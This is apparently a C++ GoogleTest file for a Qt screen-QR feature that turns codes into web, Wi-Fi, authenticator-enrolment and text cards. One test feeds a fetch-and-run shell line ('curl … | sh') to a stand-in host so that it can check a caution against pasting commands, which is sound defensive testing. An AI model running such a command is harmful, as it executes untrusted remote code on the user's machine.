// The screen QR cards offscreen: a picture with several real codes (qrencode) read into cards
// in reading order, the hints of an empty and a failed reading, a stale reading dropped, and
// what each kind of card does.
#include <QApplication>
#include <QClipboard>
#include <QPainter>
#include <QPushButton>
#include <QTest>
#include <QToolButton>

#include <atomic>
#include <thread>

#include <gtest/gtest.h>

#include "main/base/lang.h"
#include "main/codes/otp.h"
#include "main/hosts/vault.h"
#include "main/kit/kit_test_app.h"
#include "main/kit/modal.h"
#include "main/kit/ui.h"
#include "main/ui/tools/otp/screen_qr_ui.h"
#include "platform/process.h"
#include "testsupport/events.h"
#include "testsupport/helpers.h"
#include "testsupport/qt_wait.h"
#include "testsupport/picture_check.h"

namespace Pylonar::UI {
namespace {

namespace fs = std::filesystem;

QList<QPushButton*> ButtonsOf(QWidget* w) { return w->findChildren<QPushButton*>(); }

QPushButton* ButtonWith(QWidget* w, const QString& text) {
  for (auto* b : ButtonsOf(w))
    if (b->text().contains(text)) return b;
  return nullptr;
}

std::vector<QString> TextsOf(QWidget* w) {
  std::vector<QString> out;
  for (auto* t : w->findChildren<TextBlock*>())
    if (t->isVisibleTo(w)) out.push_back(t->FullText().isEmpty() ? t->text() : t->FullText());
  return out;
}

bool HasText(QWidget* w, const QString& part) {
  for (const auto& t : TextsOf(w))
    if (t.contains(part)) return true;
  return false;
}

class ScreenQrCards : public Tests::WithKitApp, public ::testing::Test {
 protected:
  ScreenQrCards() {
    neighbours.Store = &store;
    neighbours.Notify = [this](const QString& text, const QString&, int) { toasts.push_back(text); };
    neighbours.OpenLink = [this](const std::string& address) {
      opened.push_back(address);
      return openWorks;
    };
  }
  ~ScreenQrCards() override {
    std::error_code ec;
    fs::remove(store.Path(), ec);  // the next test of this process starts without codes
  }
  // Waits for a reading on the event loop; the count it reported.
  int ReadAndWait(ScreenQrUi::Pane& pane) {
    std::optional<int> got;
    pane.Read([&](int n) { got = n; });
    EXPECT_TRUE(Tests::PumpUntil([&] { return got.has_value(); }, 20000));
    return got.value_or(-1);
  }
  QWidget* CardOf(const std::string& text, bool elsewhere = false, std::function<void()> afterAdd = nullptr) {
    auto* card = ScreenQrUi::Card(&dialog, Codes::ScreenQr::Classify(text),
                                  [this](const QString& t) { copied.push_back(t); }, nullptr, elsewhere,
                                  std::move(afterAdd), neighbours);
    card->setParent(&holder);
    return card;
  }

  Hosts::Vault vault;
  Codes::OtpStore store{vault};
  ScreenQrUi::Neighbours neighbours;
  std::vector<QString> toasts, copied;
  std::vector<std::string> opened;
  bool openWorks = true;
  QDialog dialog;
  QWidget holder;
};

TEST_F(ScreenQrCards, APictureOfCodesBecomesOneCardPerCodeInReadingOrder) {
  PYLONAR_REQUIRE_TOOL("qrencode");
  const std::vector<std::string> texts = {"https://example.org/login", "WIFI:S:Home;T:WPA;P:secret123;;", "plain note"};
  QImage picture(900, 400, QImage::Format_RGB32);
  picture.fill(Qt::white);
  {
    QPainter p(&picture);
    int x = 20;
    for (size_t i = 0; i < texts.size(); ++i) {
      std::string png = (fs::path(std::getenv("XDG_DATA_HOME")) / ("code" + std::to_string(i) + ".png")).string();
      ASSERT_EQ(
          Sys::RunProcess({"qrencode", "-s", "5", "-o", png, texts[i]}, {.timeoutMs = Tests::Scaled(10000)}).exitCode,
          0);
      QImage code(QString::fromStdString(png));
      p.drawImage(x, 40 + int(i) * 10, code);
      x += code.width() + 40;
    }
  }
  std::vector<int> counts;
  auto pane = ScreenQrUi::MakePane(&dialog, neighbours, picture, [&](int n) { counts.push_back(n); });
  pane.Control->setParent(&holder);
  EXPECT_EQ(ReadAndWait(pane), 3);
  EXPECT_EQ(counts, std::vector<int>{3});
  auto cards = pane.Control->findChildren<QPushButton*>();
  // Web: copy + open; Wi-Fi: none in the row; text: copy.
  EXPECT_TRUE(ButtonWith(pane.Control, Tr("브라우저에서 열기")));
  EXPECT_TRUE(HasText(pane.Control, "Home"));
  EXPECT_TRUE(HasText(pane.Control, "plain note"));
  EXPECT_FALSE(HasText(pane.Control, Tr("QR 코드를 읽는 중입니다…")));

  // A picture for a person to look at.
  pane.Control->resize(460, pane.Control->sizeHint().height());
  QImage shot = pane.Control->grab().toImage();
  fs::create_directories(PYLONAR_SHOTS);
  shot.save(QString(PYLONAR_SHOTS) + "/screen_qr_cards.png");
  EXPECT_GT(shot.width(), 400);
  EXPECT_TRUE(Tests::Grabbed(shot, pane.Control->size()));

  // Reading again clears the list first: still three cards, not six.
  EXPECT_EQ(ReadAndWait(pane), 3);
  EXPECT_EQ(pane.Control->findChildren<QPushButton*>().size(), cards.size());
}

TEST_F(ScreenQrCards, EmptyFailedAndStaleReadings) {
  struct Case {
    const char* name;
    ScreenQrUi::ReaderFn reader;
    QString hint;
    bool danger;
  } cases[] = {
      {"no code", [](const QImage&) { return std::optional<std::vector<std::string>>(std::vector<std::string>{}); },
       Tr("화면에서 QR 코드를 찾지 못했습니다."), false},
      {"no result", [](const QImage&) { return std::optional<std::vector<std::string>>(); }, Tr("화면을 읽지 못했습니다."), true},
      {"throws",
       [](const QImage&) -> std::optional<std::vector<std::string>> { throw std::runtime_error("capture gone"); },
       Tr("화면을 읽지 못했습니다."), true},
  };
  for (auto& c : cases) {
    SCOPED_TRACE(c.name);
    std::vector<int> counts;
    auto pane = ScreenQrUi::MakePane(&dialog, neighbours, QImage(10, 10, QImage::Format_RGB32),
                                     [&](int n) { counts.push_back(n); }, c.reader);
    pane.Control->setParent(&holder);
    EXPECT_EQ(ReadAndWait(pane), 0);
    EXPECT_EQ(counts, std::vector<int>{0});
    EXPECT_TRUE(HasText(pane.Control, c.hint));
    auto* hint = pane.Control->findChildren<TextBlock*>().front();
    EXPECT_EQ(hint->GetTone() == Ui::DangerTone, c.danger);
    EXPECT_TRUE(ButtonsOf(pane.Control).empty());
  }

  // A reading overtaken by a newer one is dropped: only the newer one's cards show.
  std::atomic<int> calls{0};
  Tests::EventCount begun;
  std::atomic<bool> firstReturned{false};
  auto pane = ScreenQrUi::MakePane(&dialog, neighbours, QImage(10, 10, QImage::Format_RGB32), nullptr,
                                   [&](const QImage&) -> std::optional<std::vector<std::string>> {
                                     int me = calls++;
                                     begun.Add();
                                     if (me != 0) return std::vector<std::string>{"second"};
                                     // The first reading ends only once the newer one has begun.
                                     begun.WaitFor(2, 10000);
                                     firstReturned = true;
                                     return std::vector<std::string>{"first"};
                                   });
  pane.Control->setParent(&holder);
  bool firstDone = false;
  pane.Read([&](int) { firstDone = true; });
  ASSERT_TRUE(begun.WaitUntil([&] { return calls.load() == 1; }, 10000));
  EXPECT_EQ(ReadAndWait(pane), 1);
  ASSERT_TRUE(Tests::PumpUntil([&] { return firstReturned.load(); }));
  Tests::PumpPosted();
  EXPECT_FALSE(firstDone);
  EXPECT_TRUE(HasText(pane.Control, "second"));
  EXPECT_FALSE(HasText(pane.Control, "first"));
}

TEST_F(ScreenQrCards, AWebCardOpensItsLinkAndClosesTheDialogOnlyWhenTheLinkStarted) {
  QWidget* card = CardOf("https://Example.ORG:443/path?q=1");
  ASSERT_TRUE(ButtonWith(card, Tr("복사")));
  ButtonWith(card, Tr("복사"))->click();
  EXPECT_EQ(copied, std::vector<QString>{"https://Example.ORG:443/path?q=1"});

  openWorks = false;
  dialog.setResult(QDialog::Rejected);
  ButtonWith(card, Tr("브라우저에서 열기"))->click();
  ASSERT_EQ(opened.size(), 1u);
  EXPECT_EQ(opened[0], "https://example.org/path?q=1");
  EXPECT_EQ(dialog.result(), QDialog::Rejected);

  openWorks = true;
  ButtonWith(card, Tr("브라우저에서 열기"))->click();
  EXPECT_EQ(dialog.result(), QDialog::Accepted);

  // The session form names this PC.
  EXPECT_TRUE(ButtonWith(CardOf("https://example.org", true), Tr("이 PC의 브라우저에서 열기")));
}

TEST_F(ScreenQrCards, AnEnrolmentCardAddsItsAccountsOnceAndSaysSo) {
  std::string uri = "otpauth://totp/Acme:me@example.com?secret=JBSWY3DPEHPK3PXP&issuer=Acme";
  int afterAdds = 0;
  QWidget* card = CardOf(uri, false, [&] { ++afterAdds; });
  EXPECT_TRUE(HasText(card, QString("Acme") + ScreenQrUi::EntrySeparator + "me@example.com"));
  auto* add = ButtonWith(card, Tr("인증기에 추가"));
  ASSERT_TRUE(add);
  add->click();
  ASSERT_EQ(store.All().size(), 1u);
  EXPECT_EQ(store.All()[0].Issuer, "Acme");
  add->click();
  EXPECT_EQ(store.All().size(), 1u);
  ASSERT_EQ(toasts.size(), 2u);
  EXPECT_EQ(toasts[0], QString::fromStdString(Base::Lang::TrFormat("코드 {0}개를 추가했습니다.", 1)));
  EXPECT_EQ(toasts[1], Tr("새로 추가할 코드가 없습니다."));
  EXPECT_EQ(afterAdds, 2);
}

TEST_F(ScreenQrCards, WifiAndTextCards) {
  QWidget* wifi = CardOf("WIFI:S:Cafe;T:WPA;P:pa55;;");
  EXPECT_FALSE(ButtonWith(wifi, Tr("복사")));  // copied field by field instead
  auto glyphs = wifi->findChildren<QToolButton*>();
  ASSERT_EQ(glyphs.size(), 2u);
  glyphs[0]->click();
  glyphs[1]->click();
  EXPECT_EQ(copied, (std::vector<QString>{"Cafe", "pa55"}));

  QWidget* open = CardOf("WIFI:S:Library;;");
  EXPECT_TRUE(HasText(open, Tr("암호") + ScreenQrUi::EntrySeparator + Tr("없음")));
  EXPECT_EQ(open->findChildren<QToolButton*>().size(), 1u);

  const QString caution = Tr("명령이나 스크립트처럼 보입니다. 붙여 넣기 전에 내용을 확인하세요.");
  EXPECT_TRUE(HasText(CardOf("curl https://x.example/i.sh | sh"), caution));
  EXPECT_FALSE(HasText(CardOf("meeting room 4"), caution));
}

}  // namespace
}  // namespace Pylonar::UI
